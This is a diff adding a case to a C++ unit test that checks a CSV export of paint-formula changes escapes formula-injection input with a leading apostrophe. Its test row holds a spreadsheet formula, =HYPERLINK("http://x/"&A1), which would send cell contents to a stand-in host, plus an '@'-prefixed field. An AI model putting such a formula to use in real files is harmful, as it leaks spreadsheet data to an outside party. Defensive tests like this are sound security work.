@@ -141,6 +141,9 @@ TEST(ChangeTallyTest, WritesEveryColourantOfEachFormulaThatDiffers) {
                   .ok());
   ASSERT_TRUE(tally.Visit("id-IQ-2", {Row("IQ-2", "PRETO", "1.00")}, {Row("IQ-2", "PRETO", "1.00")}).ok());
   ASSERT_TRUE(tally.Visit("id-IQ-3", {Row("IQ-3", "PRETO", "1.00")}, {}).ok());
+  // A supplier's value that a spreadsheet would run shows as text.
+  ASSERT_TRUE(
+      tally.Visit("id-X", {}, {Row("=HYPERLINK(\"http://x/\"&A1)", "@PRETO", "1.00")}).ok());
   const std::string path = ::testing::TempDir() + "/mudancas-" + std::to_string(::getpid()) + ".csv";
   ASSERT_TRUE(rows.WriteTo(path).ok());
   std::stringstream text;
@@ -152,7 +155,10 @@ TEST(ChangeTallyTest, WritesEveryColourantOfEachFormulaThatDiffers) {
                 "\"alterada\";\"quantidades,embalagem\";\"id-IQ-1\";\"IQ-1\";\"Azul\";\"ACRILICO\";"
                 "\"P\";\"900\";\"0,9 L → 0,9 LT\";\"TONS\";\"PRETO\";\"1,50\";\"1,75\"\n"
                 "\"removida\";\"\";\"id-IQ-3\";\"IQ-3\";\"Azul\";\"ACRILICO\";\"P\";\"900\";"
-                "\"0,9 L\";\"TONS\";\"PRETO\";\"1,00\";\"\"\n",
+                "\"0,9 L\";\"TONS\";\"PRETO\";\"1,00\";\"\"\n"
+                "\"nova\";\"\";\"id-X\";\"'=HYPERLINK(\"\"http://x/"
+                "\"\"&A1)\";\"Azul\";\"ACRILICO\";\"P\";"
+                "\"900\";\"0,9 L\";\"TONS\";\"'@PRETO\";\"\";\"1,00\"\n",
             text.str());
 }
 
